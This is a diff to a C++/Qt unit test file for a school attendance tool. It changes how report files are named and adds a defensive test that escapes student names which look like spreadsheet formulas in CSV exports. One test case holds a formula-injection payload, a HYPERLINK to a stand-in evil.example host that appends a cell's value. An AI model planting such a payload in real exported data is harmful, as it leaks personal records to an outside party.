@@ -1,5 +1,7 @@
 #include "classroom/Attendance.h"
 #include "FormFixture.h"
+#include "QtPrinters.h"
+#include "report/LessonReportController.h"
 
 #include <QAction>
 #include <QDir>
@@ -125,11 +127,17 @@ TEST_F(AttendanceTest, CancelledDialogWritesNothing) {
 }
 
 TEST_F(AttendanceTest, ClosingTheWindowSavesTheReportUnderTheDataFolder) {
+    // The class list came at 08:55: both reports of the lesson are named after that moment, not
+    // after the close at 09:30, so they sort and pair up as one lesson.
+    form->LessonReport->LessonStarted();
     PlayLesson();
     dialogs->yesNoCancelAnswers.push_back(BoxAnswer::No); // the transcript is not saved
     ASSERT_TRUE(form->close());
-    const QString path = folder.filePath("attendance/2026-12-13_09-30 Bio_logy_ 7_.csv");
+    const QString path = folder.filePath("attendance/2026-12-13_08-55 Bio_logy_ 7_.csv");
     EXPECT_EQ(ReadCsv(ReadFile(path).mid(3)), expected) << path.toStdString();
+    EXPECT_EQ(
+        QDir(folder.filePath("attendance")).entryList(QDir::Files),
+        QStringList({"2026-12-13_08-55 Bio_logy_ 7_.csv", "2026-12-13_08-55 Bio_logy_ 7_.html"}));
     EXPECT_TRUE(dialogs->boxes.empty());
     EXPECT_EQ(AttendanceFolder(form->ImageStorePath), folder.path() + "/attendance/");
 }
@@ -152,6 +160,40 @@ TEST_F(AttendanceTest, AnEndTheProgramDecidedOnSavesNothing) {
     form->EndProgram();
     form->close();
     EXPECT_FALSE(QDir(folder.filePath("attendance")).exists());
+}
+
+// A spreadsheet program takes a cell that starts with one of = + - @ (or a tab or CR before
+// them) for a formula: a student named =HYPERLINK(...) would become a live link that carries
+// other cells away. Such a name is written with a leading apostrophe inside quotes, which the
+// programs show as text; every other name is written as it is.
+TEST(AttendanceCsv, WritesNamesThatLookLikeFormulasAsText) {
+    const std::pair<QString, QByteArray> cases[] = {
+        {"=1+1", "\"'=1+1\""},
+        {"=HYPERLINK(\"http://evil.example/?d=\"&A2,\"Open\")",
+         "\"'=HYPERLINK(\"\"http://evil.example/?d=\"\"&A2,\"\"Open\"\")\""},
+        {"+49 30 1234", "\"'+49 30 1234\""},
+        {"-2+3", "\"'-2+3\""},
+        {"@SUM(A1:A9)", "\"'@SUM(A1:A9)\""},
+        {"\t=1+1", "\"'\t=1+1\""},
+        {"\r=1+1", "\"'\r=1+1\""},
+        // Harmless where the sign is not first, and an apostrophe of the name's own stays one.
+        {"Mary-Jo", "Mary-Jo"},
+        {"Ann=Bob", "Ann=Bob"},
+        {"'Quoted", "'Quoted"},
+        {"", ""},
+    };
+    for (const auto& [name, field] : cases) {
+        SCOPED_TRACE(name.toStdString());
+        AttendanceRow row;
+        row.firstName = name;
+        row.lastName = "Lee";
+        const QByteArray csv = AttendanceCsv({row});
+        EXPECT_TRUE(csv.endsWith("\r\n" + field + ",Lee,no,,,0.0\r\n")) << csv.constData();
+        // A reader of the file finds the name behind the apostrophe, whole.
+        const std::vector<QStringList> records = ReadCsv(csv.mid(3));
+        ASSERT_EQ(records.size(), 2u);
+        EXPECT_EQ(records[1][0], field.startsWith("\"'") ? "'" + name : name);
+    }
 }
 
 TEST(AttendanceFileName, ReplacesWhatFileNamesCannotHold) {
